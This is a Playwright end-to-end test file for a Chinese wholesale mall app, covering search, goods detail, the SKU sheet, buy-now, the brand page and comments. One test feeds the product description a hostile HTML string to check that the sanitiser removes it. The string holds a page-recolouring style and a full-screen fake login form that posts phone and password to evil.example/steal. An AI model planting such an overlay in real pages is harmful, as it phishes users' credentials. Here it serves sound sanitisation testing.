// The goods pages of the mall: search with its history, the goods detail with its SKU sheet (quantities, add to
// cart, buy now behind the overdue check, favourite, the way back to the mall home), the brand page and the
// goods comments.
import type { Page } from '@playwright/test'
import { test, expect, SANDBOX_ORIGIN, type Sandbox } from './fixtures'
import { expectAccessible, go, openMallHome, routes, scrollToEnd, toast } from './helpers'

/**
 * These are the route names as they appear in the page stack and in `data-route`: no leading slash
 * and no query. The URLs given to `go` further down carry both.
 */
const HOME = 'pages-mall/home/index'
const SEARCH = 'pages-mall/goods/search'
const DETAIL = 'pages-mall/goods/detail'
const BRAND = 'pages-mall/brand/index'
/**
 * A route can be on the stack twice, as the comments tests show, so the last match in document
 * order is taken. The locator is looked up again at each use, so it may be built before the page
 * has opened.
 */
const pageOf = (page: Page, route: string) => page.locator(`.kit-page[data-route="${route}"]`).last()
/**
 * Takes the picture with animations off, so a half-finished transition can't end up in it, then
 * runs the accessibility check on the same state. A test calling this can therefore fail on
 * accessibility as well as on its own expectations.
 */
async function shot(page: Page, name: string): Promise<void> {
  await page.screenshot({ path: `screenshots/${name}.png`, animations: 'disabled' })
  await expectAccessible(page)
}

/**
 * Goes in through the mall home, so the home lies under the search page and the back button has
 * somewhere to lead. It returns once the hot-search heading shows, which lets callers tap a hot
 * word straight away.
 */
async function openSearch(page: Page, sandbox: Sandbox): Promise<ReturnType<typeof pageOf>> {
  await openMallHome(page, sandbox)
  await pageOf(page, HOME).locator('[data-test="search-entry"]').first().click()
  const search = pageOf(page, SEARCH)
  await expect(search.getByText('热门搜索')).toBeVisible()
  return search
}

/** The detail of the seeded food box (SKUs: 92011 stock 100, 92012 no stock, 92013 stock 5 under its minimum 10). */
async function openFoodBox(page: Page, sandbox: Sandbox): Promise<ReturnType<typeof pageOf>> {
  // Passing through the search leaves home, search and detail on the stack and a `bycategories`
  // request in the log. Tests that need a short stack open the detail by its URL instead.
  const search = await openSearch(page, sandbox)
  await search.getByRole('button', { name: '餐盒', exact: true }).click()
  await search.locator('[data-test="goods"]').filter({ hasText: '方形 750ml' }).locator('.goods-cover').click()
  const detail = pageOf(page, DETAIL)
  // Waiting for the name means the product has loaded. A test that makes the product load fail
  // can't use this helper, as it would stop here.
  await expect(detail.locator('[data-test="name"]')).toHaveText('一次性餐盒 750ml 50只/包')
  return detail
}

test.describe('goods detail', () => {
  test('texts, tier labels, parameters, and the sheet: steps, dialog rules, totals, add to cart', async ({ page, sandbox }) => {
    const detail = await openFoodBox(page, sandbox)
    // The sandbox keeps a log of requests that can be filtered by `op`. Query values come back as
    // strings, hence '92011' here, while the insert bodies below hold the number 92011.
    const [asked] = await sandbox.requests({ op: 'product' })
    expect(asked!.query).toEqual({ sku: '92011', pid: '9201' })
    await expect(page.locator('.kit-nav-title').filter({ hasText: '商品详情' })).toBeVisible()
    await expect(detail.locator('.ladder-price')).toHaveText(['¥4.50', '¥4.00'])
    await expect(detail.locator('.ladder-count')).toHaveText(['10-49件', '>=50件'])
    await expect(detail.getByText('销量: 407')).toBeVisible()
    await expect(detail.locator('[data-test="content"] img')).toHaveCount(2)
    await shot(page, 'mall-goods-detail')
    await detail.getByRole('tab', { name: '商品参数' }).click()
    await expect(detail.locator('[data-test="params"] tr').first()).toHaveText('材质食品级PP')
    await expect(detail.locator('[data-test="params"] tr')).toHaveCount(4)
    await shot(page, 'mall-goods-params')

    await detail.locator('[data-test="open-cart-sheet"]').click()
    const sheet = detail.locator('[data-test="sku-sheet"]')
    await expect(sheet.getByText('10件起订')).toBeVisible()
    // The range spans the SKUs: ¥4.00 is the box's price from 50 pieces, while ¥5.60 is in neither
    // of the two tier lists checked below.
    await expect(sheet.locator('.sheet-price')).toHaveText('集采价¥4.00~¥5.60')
    // The rows are told apart by position only, so these names depend on the seeded order: 92011,
    // 92012, 92013.
    const [box, round, lid] = [0, 1, 2].map((i) => sheet.locator('[data-test="sku"]').nth(i))
    await expect(box!.locator('[data-test="sku-tier"]')).toHaveText(['10-49件 ¥4.50', '>=50件 ¥4.00'])
    await expect(round!.locator('[data-test="sku-tier"]')).toHaveText(['10-49件 ¥4.80', '>=50件 ¥4.20'])

    // the sheet's own add with nothing chosen
    await sheet.locator('[data-test="sheet-add"]').click()
    await expect(toast(page, '还没有选定商品呢')).toBeVisible()
    // no stock: a toast, no count
    await round!.locator('[data-test="sku-add"]').click()
    await expect(toast(page, '当前商品库存不足~')).toBeVisible()
    await expect(round!.locator('[data-test="sku-count"]')).toHaveCount(0)
    // plus gives the minimum even above the stock; the dialog then refuses it
    await lid!.locator('[data-test="sku-add"]').click()
    await expect(lid!.locator('[data-test="sku-count"]')).toHaveText('10')
    // One step down from the minimum removes the count altogether; 10 doesn't become 9, which
    // would be below the minimum order.
    await lid!.locator('[data-test="sku-minus"]').click()
    await expect(lid!.locator('[data-test="sku-count"]')).toHaveCount(0)

    // `count` is a live locator on the box's counter. The same constant serves later to show that
    // the counter has gone.
    const count = box!.locator('[data-test="sku-count"]')
    await box!.locator('[data-test="sku-add"]').click()
    await expect(count).toHaveText('10')
    // 10 pieces fall in the 10-49 tier: 10 × 4.50 = 45.00. The lid's count was taken away above,
    // so it adds nothing to the total.
    await expect(sheet.locator('[data-test="sheet-total"]')).toHaveText('共:10件, 合计:45.00元')
    // The first tap jumped from nothing to the minimum of 10; from there the steps are single
    // pieces, 10 to 11 and back.
    await box!.locator('[data-test="sku-add"]').click()
    await expect(count).toHaveText('11')
    await box!.locator('[data-test="sku-minus"]').click()
    await expect(count).toHaveText('10')

    // the quantity dialog: each refusal keeps it open
    await count.click()
    const dialog = detail.locator('[data-test="count-dialog"]')
    const field = dialog.locator('[data-test="count-input"]')
    await expect(field).toHaveValue('10')
    await expect(field).toHaveAttribute('placeholder', '请输入正确的购买数量')
    // Zero and text without a number share one message. 101 is one more than the box's stock of
    // 100, the smallest whole number over the limit.
    for (const [typed, message] of [
      ['0', '请输入正确的购买数量'],
      ['abc', '请输入正确的购买数量'],
      ['101', '当前规格库存上限:100'],
    ] as const) {
      await field.fill(typed)
      await dialog.locator('[data-test="count-ok"]').click()
      await expect(toast(page, message)).toBeVisible()
      // The dialog has to stay open here, because the next round types into the same field without
      // opening it again.
      await expect(dialog).toBeVisible()
    }
    // Below the minimum the dialog also stays open, but the field is put back to 10 rather than
    // keeping the typed 3.
    await field.fill('3')
    await dialog.locator('[data-test="count-ok"]').click()
    await expect(toast(page, '当前规格起购数量为:10')).toBeVisible()
    await expect(field).toHaveValue('10')
    // The number is read from the front of the text, so '50件' counts as 50. That reaches the
    // second tier, which prices the whole quantity: 50 × 4.00 = 200.00, not 225.00 at the first
    // tier's 4.50.
    await field.fill('50件')
    await dialog.locator('[data-test="count-ok"]').click()
    await expect(dialog).toBeHidden()
    await expect(count).toHaveText('50')
    await expect(sheet.locator('[data-test="sheet-total"]')).toHaveText('共:50件, 合计:200.00元')
    await shot(page, 'mall-goods-sheet')

    // a double tap while the insert is on its way adds the pieces once
    await sandbox.fail('cartMobile/batchInsert', { kind: 'delay', ms: 600 })
    // The 600 ms delay keeps the first insert open while the second tap lands. Without it the
    // first could be finished before the second tap, and the double tap would prove nothing.
    await sheet.locator('[data-test="sheet-add"]').dblclick()
    await expect(toast(page, '商品已经加入购物')).toBeVisible()
    await expect(sheet).toBeHidden()
    const inserts = await sandbox.requests({ op: 'cartMobile/batchInsert' })
    // Comparing the whole list catches a second insert as well as a wrong amount. SKUs without a
    // count are left out of `sku_list`, and there is no `status`, which is what sets this body
    // apart from the buy-now one.
    expect(inserts.map((r) => r.body)).toEqual([{ sku_list: [{ sku: 92011, amount: 50 }] }])
    // the store's cart is reloaded once after the add: the badge counts the new line
    await expect(detail.locator('[data-test="cart-badge"]')).toHaveText('3')
    // A successful add clears the chosen quantities, so the sheet opened for buying starts without
    // a counter.
    await detail.locator('[data-test="open-buy-sheet"]').click()
    await expect(count).toHaveCount(0)
  })

  test('an add from the sheet shows in the cart tab chosen below, and in its badge; buy now reloads no cart', async ({
    page,
    sandbox,
  }) => {
    await openMallHome(page, sandbox)
    const home = pageOf(page, HOME)
    // The cart tab is opened first so that it already holds its two seeded lines before the detail
    // covers it. The third line seen at the end must then have reached a page that was loaded
    // earlier.
    await home.getByRole('tab', { name: '购物车' }).click()
    const lines = home.locator('[data-test="cart-line"]')
    await expect(lines).toHaveCount(2)
    await go(page, '/pages-mall/goods/detail?sku=92011&pid=9201')
    const detail = pageOf(page, DETAIL)
    await expect(detail.locator('[data-test="name"]')).toHaveText('一次性餐盒 750ml 50只/包')
    const sheet = detail.locator('[data-test="sku-sheet"]')

    // buy now writes buy-now entries only: the cart is not asked for
    await sandbox.clearLog()
    await detail.locator('[data-test="open-buy-sheet"]').click()
    await sheet.locator('[data-test="sku"]').nth(0).locator('[data-test="sku-add"]').click()
    await sheet.locator('[data-test="sheet-buy"]').click()
    // `routes` gives the page stack from bottom to top, so `at(-1)` is the page on view. It is
    // polled because the overdue check and the insert come before the navigation.
    await expect.poll(async () => (await routes(page)).at(-1)).toBe('pages-mall/order/preview')
    await page.getByRole('button', { name: '返回' }).click()
    // The log was cleared after the detail had opened, so this covers just the buy-now tap, the
    // preview and the way back.
    expect(await sandbox.requests({ op: 'cart/list' })).toHaveLength(0)

    // Coming back leaves the sheet open. The tap is placed near the mask's top left corner, since
    // a click goes to the middle of an element by default and the sheet may lie there.
    await detail.locator('.modal-mask').first().click({ position: { x: 20, y: 20 } })
    await detail.locator('[data-test="open-cart-sheet"]').click()
    // Nothing is chosen again before this tap: the 10 pieces picked for buy now outlive the
    // preview and the closing of the sheet. Were they lost, the toast about choosing goods would
    // come instead.
    await sheet.locator('[data-test="sheet-add"]').click()
    await expect(toast(page, '商品已经加入购物')).toBeVisible()
    // The reload follows the insert, so the test waits for it to reach the log before it reads the
    // badge and leaves the page.
    await sandbox.waitForRequests({ op: 'cart/list' })
    await expect(detail.locator('[data-test="cart-badge"]')).toHaveText('3')
    await page.getByRole('button', { name: '返回' }).click()
    await expect(home).toBeVisible()
    // back on the mall home nothing reloads by itself: the lines come from the reload after the add
    await expect(lines).toHaveCount(3)
    await expect(home.locator('[data-test="cart-group"]').filter({ hasText: '一次性餐盒' })).toBeVisible()
    await expect(home.locator('[data-test="cart-badge"]')).toHaveText('3')
    // One request since the log was cleared: the reload after the add. A second would mean that
    // buy now or the return to the home had also asked for the cart.
    expect(await sandbox.requests({ op: 'cart/list' })).toHaveLength(1)
  })

  test('buy now: the overdue block, then buy-now entries and the preview with status 2', async ({ page, sandbox }) => {
    const detail = await openFoodBox(page, sandbox)
    await detail.locator('[data-test="open-buy-sheet"]').click()
    const sheet = detail.locator('[data-test="sku-sheet"]')
    await sheet.locator('[data-test="sku"]').nth(0).locator('[data-test="sku-add"]').click()

    // Despite its name, `fail` can also script a successful answer: code 200 with a `count` of 1
    // stands for one overdue order and makes the page show the tip.
    await sandbox.fail('creditTerm/haveEndOrder', { kind: 'code', code: 200, data: { count: 1, list: [] } })
    await sheet.locator('[data-test="sheet-buy"]').click()
    const tip = detail.locator('[data-test="settle-tip"]')
    await expect(tip).toContainText('结款提示')
    await expect(tip).toContainText('您有到期未付款的账期订单，无法下单！')
    await shot(page, 'mall-goods-overdue')
    // The check runs before the insert, so a blocked purchase must leave no buy-now entries
    // behind.
    expect(await sandbox.requests({ op: 'cartMobile/batchInsert' })).toHaveLength(0)
    // Cancelling closes the tip alone. The sheet and its count of 10 stay, and the next taps rely
    // on them.
    await tip.getByRole('button', { name: '取消' }).click()
    await expect(tip).toBeHidden()
    // a double tap while the insert is on its way writes the buy-now entries once
    await sandbox.fail('creditTerm/haveEndOrder', { kind: 'code', code: 200, data: { count: 0, list: [] } })
    await sandbox.fail('cartMobile/batchInsert', { kind: 'delay', ms: 600 })

    await sheet.locator('[data-test="sheet-buy"]').click()
    // The second tap comes while the delayed insert still holds the first purchase open, and has
    // to be ignored.
    await sheet.locator('[data-test="sheet-buy"]').click()
    await expect.poll(async () => (await routes(page)).at(-1)).toBe('pages-mall/order/preview')
    const [insert] = await sandbox.requests({ op: 'cartMobile/batchInsert' })
    // `status: 2` marks the entries as buy-now ones. The amount is the minimum of 10 that a single
    // tap on plus gave.
    expect(insert!.body).toEqual({ sku_list: [{ sku: 92011, amount: 10 }], status: 2 })
    expect(await sandbox.requests({ op: 'cartMobile/batchInsert' })).toHaveLength(1)
    // Two checks: one for the blocked attempt and one for the double tap. The ignored tap
    // therefore stops before the overdue check, not merely before the insert.
    expect(await sandbox.requests({ op: 'creditTerm/haveEndOrder' })).toHaveLength(2)
    // the preview asks for the one new buy-now entry, with status 2
    const [settlement] = await sandbox.waitForRequests({ op: 'cart/settlement' })
    // The pattern accepts digits alone, so a comma-separated list of ids would fail. Here the
    // status travels as the string '2', while the insert sent the number 2.
    expect(settlement!.body).toMatchObject({ cart_id: expect.stringMatching(/^\d+$/), status: '2' })
    // back on the detail: the sheet is still open with its counts
    await page.getByRole('button', { name: '返回' }).click()
    // Unlike add to cart, buy now keeps the chosen quantities. The locator must also match a
    // single element, so no other SKU may have gained a count.
    await expect(sheet.locator('[data-test="sku-count"]')).toHaveText('10')

    // "去付款" closes the tip and opens the credit-term statement
    await sandbox.fail('creditTerm/haveEndOrder', { kind: 'code', code: 200, data: { count: 2, list: [] } })
    await sheet.locator('[data-test="sheet-buy"]').click()
    await tip.getByRole('button', { name: '去付款' }).click()
    await expect.poll(async () => (await routes(page)).at(-1)).toBe('pages-mall/settle/list')
    // The detail stays on the stack beneath the statement, so the tip has to be closed explicitly;
    // otherwise it would still be there on the way back.
    await expect(tip).toBeHidden()
  })

  test('favourite once, then the toast alone; the cart link goes back to the mall home on the cart tab', async ({
    page,
    sandbox,
  }) => {
    const detail = await openFoodBox(page, sandbox)

    const star = detail.locator('[data-test="star"]')
    await star.click()
    await expect(toast(page, '收藏商品成功~')).toBeVisible()
    await expect(star).toHaveAttribute('aria-pressed', 'true')
    const [added] = await sandbox.requests({ op: 'colletc/add' })
    // The ids go out as strings, unlike the numeric `sku` in the insert bodies.
    expect(added!.body).toEqual({ pid: '9201', sku: '92011' })
    await star.click()
    await expect(toast(page, '您已收藏过该商品了~')).toBeVisible()
    // The second tap is answered by the page from what it already knows: the toast appears and the
    // log still holds one request.
    expect(await sandbox.requests({ op: 'colletc/add' })).toHaveLength(1)

    await detail.locator('[data-test="go-cart"]').click()
    // The whole stack is compared: search and detail must be gone, with a single home left.
    // Pushing a new home on top would show the same screen but fail here.
    await expect.poll(() => routes(page)).toEqual([HOME])
    await expect(pageOf(page, HOME).getByRole('tab', { name: '购物车' })).toHaveAttribute('aria-selected', 'true')
  })

  test('a failed product load leaves an empty page whose bar still works', async ({ page, sandbox }) => {
    const search = await openSearch(page, sandbox)
    await search.getByRole('button', { name: '餐盒', exact: true }).click()
    // Set after the search has opened and just before the tap on the goods, so it meets the
    // detail's own product request.
    await sandbox.fail('product', { kind: 'code', code: 500, msg: '商品已下架' })
    await search.locator('[data-test="goods"]').first().locator('.goods-cover').click()
    await expect(toast(page, '商品已下架')).toBeVisible()
    const detail = pageOf(page, DETAIL)
    // With no product loaded the sheet still opens, just without SKU rows. It has to be closed
    // through the mask before the bar beneath can be tapped.
    await detail.locator('[data-test="open-cart-sheet"]').click()
    await expect(detail.locator('[data-test="sku"]')).toHaveCount(0)
    await detail.locator('.modal-mask').first().click({ position: { x: 20, y: 20 } })
    await detail.locator('[data-test="go-home"]').click()
    await expect.poll(async () => (await routes(page)).at(-1)).toBe(HOME)
    await expect(pageOf(page, HOME).getByRole('tab', { name: '首页' })).toHaveAttribute('aria-selected', 'true')
  })
})

test('a goods detail written to pass for the app: its form and style are gone, its link opens the web view', async ({
  page,
  sandbox,
  baseURL,
}) => {
  // The linked page comes from the app's own test server, so the web view has something real to
  // load and its heading can be checked below.
  const outside = `${baseURL}/web/h5/agree.html`
  // The first parts must disappear: a style that recolours the page, and a full-screen layer with
  // a login form. The paragraph, its link and the oversized picture are ordinary content and must
  // survive, which shows that the HTML isn't simply dropped as a whole.
  const hostile =
    '<style>body, .kit-page, .kit-nav { background: #0f0 !important; color: #f0f !important }</style>' +
    '<div style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:99999;background:#fff;margin-top:-500px">' +
    '<form action="https://evil.example/steal" method="post"><h2>登录已过期,请重新登录</h2>' +
    '<input name="phone" placeholder="手机号"><input type="password" name="pw"><button>登录</button></form></div>' +
    `<p style="text-align:center">精选好物,<a href="${outside}" target="_blank">了解更多</a></p>` +
    `<img src="${baseURL}/oss/pic/seed/goods-9201.png" style="width:2000px">`
  await openMallHome(page, sandbox)
  // Replaces the answer to the next product request, so it must come before the navigation that
  // loads the detail.
  await sandbox.fail('product', {
    kind: 'code',
    code: 200,
    data: { name: '一次性餐盒 750ml 50只/包', content: hostile, sku_list: [], price_space: ['4.00'] },
  })
  await go(page, '/pages-mall/goods/detail?sku=92011&pid=9201')
  const detail = pageOf(page, DETAIL)
  const content = detail.locator('[data-test="content"]')
  // The surviving text is awaited first. Before the content is rendered, the checks for zero forms
  // and styles below would pass without proving anything.
  await expect(content.getByText('精选好物')).toBeVisible()

  await expect(page.locator('form, input[type="password"], .safe-html style')).toHaveCount(0)
  await expect(page.getByText('登录已过期,请重新登录')).toHaveCount(0)
  // Computed colours are read as `rgb(...)`, so the injected #0f0 and #f0f would show up as the
  // two values refused below. The selector skips pages marked `aria-hidden` and so reads the page
  // on view.
  const colours = await page.evaluate(() => {
    const of = (selector: string) => getComputedStyle(document.querySelector(selector)!)
    return [of('body').backgroundColor, of('.kit-page:not([aria-hidden="true"])').color]
  })
  expect(colours).not.toContain('rgb(0, 255, 0)')
  expect(colours).not.toContain('rgb(255, 0, 255)')
  // Nothing of the HTML lies over the rest of the page: the navigation bar is still what a tap at the top finds.
  expect(await page.evaluate(() => document.elementFromPoint(200, 20)?.closest('.safe-html') ?? null)).toBeNull()
  const picture = content.locator('.safe-html img')
  await picture.scrollIntoViewIfNeeded()
  // `complete` is also true for a picture that failed to load; a natural width above 0 shows that
  // it was decoded.
  await expect.poll(() => picture.evaluate((img: HTMLImageElement) => img.complete && img.naturalWidth > 0)).toBe(true)
  // The inline style asks for 2000px, so this holds only if the page limits the picture to its own
  // width.
  expect((await picture.boundingBox())!.width).toBeLessThanOrEqual(page.viewportSize()!.width)
  await shot(page, 'mall-goods-hostile-detail')

  // The link stays inside the app: the web-view page opens over the detail, in the same document.
  await page.evaluate(() => ((window as unknown as { sameDocument: boolean }).sameDocument = true))
  // The link carries `target="_blank"`, which would normally open a new browser page. The listener
  // has to be in place before the click, or such a page could go unnoticed.
  const popups: unknown[] = []
  page.context().on('page', (p) => popups.push(p))
  await content.getByText('了解更多').click()
  const webView = pageOf(page, 'pages/h5/index')
  // The web view adds a numeric `t` parameter to the address, hence a pattern instead of an exact
  // match.
  await expect(webView.locator('iframe')).toHaveAttribute('src', new RegExp(`^${outside}\\?t=\\d+$`))
  await expect(page.frameLocator('.kit-page[data-route="pages/h5/index"] iframe').getByRole('heading')).toHaveText('服务协议')
  expect(await routes(page)).toEqual([HOME, DETAIL, 'pages/h5/index'])
  // A property set on `window` is lost when the document is replaced, so finding it again proves
  // that the link was handled by the router and not by a page load.
  expect(await page.evaluate(() => (window as unknown as { sameDocument?: boolean }).sameDocument)).toBe(true)
  expect(popups).toHaveLength(0)
})

test.describe('search page', () => {
  test('history kept across visits, hot words leave it alone, sorting, and clearing it with the confirmation', async ({
    page,
    sandbox,
  }) => {
    let search = await openSearch(page, sandbox)
    await expect(search.locator('[data-test="history"]')).toHaveCount(0)
    await expect(search.locator('[data-test="sort-tabs"]')).toHaveCount(0)
    // With an empty field the button gives a toast and sends nothing; opening the page doesn't
    // search either, as the empty log shows.
    await search.locator('[data-test="search"]').click()
    await expect(toast(page, '输入搜索关键词')).toBeVisible()
    expect(await sandbox.requests({ op: 'bycategories' })).toHaveLength(0)

    await search.getByRole('button', { name: '餐盒', exact: true }).click()
    await expect(search.locator('[data-test="keyword"]')).toHaveValue('餐盒')
    await expect(search.locator('[data-test="goods"]')).toHaveCount(3)
    await expect(search.locator('[data-test="history"]')).toHaveCount(0)
    let [first] = await sandbox.requests({ op: 'bycategories' })
    // The exact comparison also shows that the default order sends no `desc`, which appears once a
    // sort tab is chosen.
    expect(first!.query).toEqual({ page: '1', limit: '20', order: 'id', keyword: '餐盒', cid: '0' })

    // The repeated word is the point: 笔 is neither listed twice nor moved to the end. The history
    // stays 笔, 纸, in the order the words were first searched.
    for (const word of ['笔', '纸', '笔']) {
      await search.locator('[data-test="keyword"]').fill(word)
      await search.locator('[data-test="search"]').click()
    }
    await expect(search.locator('[data-test="history-word"]')).toHaveText(['笔', '纸'])
    await expect(search.locator('[data-test="grid-left"] [data-test="goods"]').first()).toBeVisible()

    // a sort reloads with what the field holds now, without recording it
    await search.locator('[data-test="keyword"]').fill('水')
    await search.getByRole('tab', { name: '价格' }).click()
    // The request goes out after the tap, so the last log entry is polled until it is the expected
    // one. The first tap on the price sorts ascending, with `desc` as 'false'; the next tap turns
    // it round.
    await expect.poll(async () => (await sandbox.requests({ op: 'bycategories' })).at(-1)?.query).toEqual({
      page: '1',
      limit: '20',
      order: 'trade_price',
      keyword: '水',
      cid: '0',
      desc: 'false',
    })
    await search.getByRole('tab', { name: '价格' }).click()
    await expect.poll(async () => (await sandbox.requests({ op: 'bycategories' })).at(-1)?.query.desc).toBe('true')
    await expect(search.getByRole('tab', { name: '价格' }).locator('[data-test="arrow-down"]')).toHaveAttribute('data-lit', 'true')
    await expect(search.locator('[data-test="history-word"]')).toHaveText(['笔', '纸'])
    await shot(page, 'mall-search')

    // nothing found
    await search.locator('[data-test="keyword"]').fill('不存在的商品')
    // A search typed into the field enters the history even when it finds nothing, which the list
    // after the return confirms.
    await search.locator('[data-test="search"]').click()
    await expect(search.getByText('暂无数据,换个关键词试试~')).toBeVisible()

    // leave and come back: the history is still there, oldest first
    await page.getByRole('button', { name: '返回' }).click()
    await pageOf(page, HOME).locator('[data-test="search-entry"]').first().click()
    search = pageOf(page, SEARCH)
    await expect(search.locator('[data-test="history-word"]')).toHaveText(['笔', '纸', '不存在的商品'])

    await search.locator('[data-test="del-history"]').click()
    const dialog = page.locator('.van-dialog')
    await expect(dialog).toContainText('确定要删除全部的搜索历史么?')
    // The dialog has a single button, so the next line can press it without naming it.
    await expect(dialog.getByRole('button')).toHaveCount(1)
    await dialog.getByRole('button').click()
    await expect(toast(page, '搜索历史已清空')).toBeVisible()
    await expect(search.locator('[data-test="history"]')).toHaveCount(0)
    // The stored value is emptied, not removed: the key must still hold an empty array. It is
    // matched as part of the text, so a wrapper around the array is allowed.
    await expect.poll(() => page.evaluate(() => localStorage.getItem('mallSearch'))).toContain('[]')

    // One more search shows that recording still works after clearing and that the deleted words
    // don't come back with the next write.
    await search.locator('[data-test="keyword"]').fill('米')
    await search.locator('[data-test="search"]').click()
    await expect(search.locator('[data-test="history-word"]')).toHaveText(['米'])
    ;[first] = await sandbox.requests({ op: 'bycategories' })
    expect(first).toBeDefined()
  })
})

/**
 * Ids and names follow from `i`, so rows from different pages can't collide: `row(20)` has sku
 * 80020, pid 8020 and the name 测试商品20.
 */
const row = (i: number) => ({
  sku: 80000 + i,
  pid: 8000 + i,
  cover: { url: `${SANDBOX_ORIGIN}/oss/pic/seed/goods-${i}.png` },
  name: `测试商品${i}`,
  options: '件',
  trade_price: '1.00',
  original_price: '2.00',
  buy_min_limit: 1,
})
/**
 * Builds the answer for `count` rows starting at `from`; `pageAnswer(40, 5)` holds rows 40 to 44.
 * The total is 45 on each page, because that is what tells the search page when to stop.
 */
const pageAnswer = (from: number, count: number) => ({
  kind: 'code' as const,
  code: 200,
  data: { data: Array.from({ length: count }, (_, i) => row(from + i)), total: 45 },
})

test('search page: twenty at a time at the page end, until the total is held', async ({ page, sandbox }) => {
  const search = await openSearch(page, sandbox)
  // Scripted answers for one op are used up in the order they were set, one per request. Opening
  // the search page sends no `bycategories`, so the first answer is still there for the typed
  // word.
  await sandbox.fail('bycategories', pageAnswer(0, 20))
  await sandbox.fail('bycategories', pageAnswer(20, 20))
  await sandbox.fail('bycategories', pageAnswer(40, 5))
  await search.locator('[data-test="keyword"]').fill('测试')
  await search.locator('[data-test="search"]').click()
  await expect(search.locator('[data-test="goods"]')).toHaveCount(20)
  await scrollToEnd(search)
  await expect(search.locator('[data-test="goods"]')).toHaveCount(40)
  await scrollToEnd(search)
  await expect(search.locator('[data-test="goods"]')).toHaveCount(45)
  await scrollToEnd(search)
  // A request that shouldn't happen can't be awaited, so a fourth one gets 300 ms to appear. With
  // 20 + 20 + 5 = 45 rows held, the last scroll must not ask for more.
  await page.waitForTimeout(300)
  expect((await sandbox.requests({ op: 'bycategories' })).map((r) => r.query.page)).toEqual(['1', '2', '3'])
})

test.describe('brand page', () => {
  test('titled with the brand, its goods sorted and searched, the empty text', async ({ page, sandbox }) => {
    await openMallHome(page, sandbox)
    await pageOf(page, HOME).locator('[data-test="brand"]').getByAltText('启明文具').click()
    const brand = pageOf(page, BRAND)
    await expect(page.locator('.kit-nav-title').filter({ hasText: '启明文具' })).toBeVisible()
    // 12 goods are fewer than the limit of 20, so the brand's whole list fits in the first answer.
    await expect(brand.locator('[data-test="goods"]')).toHaveCount(12)
    const [first] = await sandbox.requests({ op: 'product/goods_list' })
    expect(first!.query).toEqual({ page: '1', limit: '20', order: 'default', keyword: '', brand_id: '1' })
    await expect(brand.getByRole('tab', { name: '综合' })).toHaveAttribute('aria-selected', 'true')
    await shot(page, 'mall-brand')

    await brand.getByRole('tab', { name: '销量' }).click()
    // Only the sort fields are compared here. As on the search page, the first tap on a sort tab
    // starts with `desc` as 'false'.
    await expect.poll(async () => (await sandbox.requests({ op: 'product/goods_list' })).at(-1)?.query).toMatchObject({
      order: 'num',
      desc: 'false',
    })
    // The field is still empty, so the brand page refuses the search with the same toast as the
    // search page.
    await brand.locator('[data-test="search"]').click()
    await expect(toast(page, '输入搜索关键词')).toBeVisible()
    await brand.locator('[data-test="keyword"]').fill('大米')
    await brand.locator('[data-test="search"]').click()
    await expect(brand.getByText('暂无数据,换个品牌试试~')).toBeVisible()
  })
})

// No screen opens the comments: the fixture app hosts the page, its development stand-in address routed here.
const KIT_ORIGIN = `http://127.0.0.1:${Number(process.env.E2E_PORT ?? 4319) + 1}`
const DEV_STAND_IN = 'http://127.0.0.1:8787'
/**
 * Types just the part of the `__kit` global that these tests use. The casts go through `unknown`
 * because the standard `Window` type has no such property.
 */
type KitWindow = { __kit: { router: { navigate(url: string): Promise<boolean> } } }

/**
 * Has to register the route before the page loads, so that even the first requests are redirected.
 * The path and query are kept and only the origin is swapped. The tenant header ties the calls to
 * this test's sandbox, which is why `sandbox.requests` and `sandbox.fail` work here too.
 */
async function openComments(page: Page, sandbox: Sandbox, pid: number) {
  await page.route(`${DEV_STAND_IN}/**`, async (route) => {
    const url = route.request().url().replace(DEV_STAND_IN, SANDBOX_ORIGIN)
    const headers = { ...route.request().headers(), 'x-sandbox-tenant': sandbox.tenant }
    await route.fulfill({ response: await route.fetch({ url, headers }) })
  })
  await page.goto(`${KIT_ORIGIN}/?entry=pages/kit/start`)
  // The start page must be up before `__kit` is used, as its router does the navigation in the
  // next step.
  await expect(page.locator('[data-route="pages/kit/start"]')).toBeVisible()
  // The function runs in the browser and can't see the test's variables, so `pid` is passed in as
  // an argument.
  await page.evaluate((p) => (window as unknown as KitWindow).__kit.router.navigate(`/pages-mall/goods/comment?pid=${p}`), pid)
  const comments = page.locator('section.kit-page[data-route="pages-mall/goods/comment"]')
  await expect(comments.locator('.kit-nav-title')).toHaveText('商品评论')
  return comments
}

test.describe('goods comments', () => {
  test('every comment with a rule under all but the last, text shown as text, pictures in order', async ({
    page,
    sandbox,
  }) => {
    const comments = await openComments(page, sandbox, 9201)
    const items = comments.locator('[data-test="comment"]')
    await expect(items).toHaveCount(3)
    await expect(items.nth(0)).toHaveClass(/divider/)
    await expect(items.nth(1)).toHaveClass(/divider/)
    await expect(items.nth(2)).not.toHaveClass(/divider/)
    await expect(items.nth(0).locator('[data-test="comment-pic"]')).toHaveCount(5)
    await expect(items.nth(1).locator('[data-test="comment-pic"]')).toHaveCount(0)
    // The tags must be readable as characters. Had the comment been rendered as HTML, the text
    // would read 发货快 without them.
    await expect(items.nth(1)).toContainText('<b>发货快</b>，包装完好。')
    await expect(items.nth(0)).toContainText('赵采购')
    const [asked] = await sandbox.requests({ op: 'comment/product' })
    expect(asked!.query).toEqual({ pid: '9201' })
    await page.screenshot({ path: 'screenshots/mall-comments.png', animations: 'disabled' })
    await expectAccessible(page)
  })

  test('no comments, or a failed load: the head alone', async ({ page, sandbox }) => {
    const comments = await openComments(page, sandbox, 9002)
    await expect(comments.getByText('商品评价')).toBeVisible()
    await expect(comments.locator('[data-test="comment"]')).toHaveCount(0)

    // Set after the first comments page has loaded, so it is the second page's request that fails.
    await sandbox.fail('comment/product', { kind: 'code', code: 500, msg: '评论加载失败' })
    await page.evaluate(() => (window as unknown as KitWindow).__kit.router.navigate('/pages-mall/goods/comment?pid=9201'))
    // The second comments page opens above the first with the same route, so the last match is the
    // one whose load failed.
    const again = page.locator('section.kit-page[data-route="pages-mall/goods/comment"]').last()
    await expect(page.locator('.van-toast').getByText('评论加载失败')).toBeVisible()
    await expect(again.getByText('商品评价')).toBeVisible()
    await expect(again.locator('[data-test="comment"]')).toHaveCount(0)
  })
})
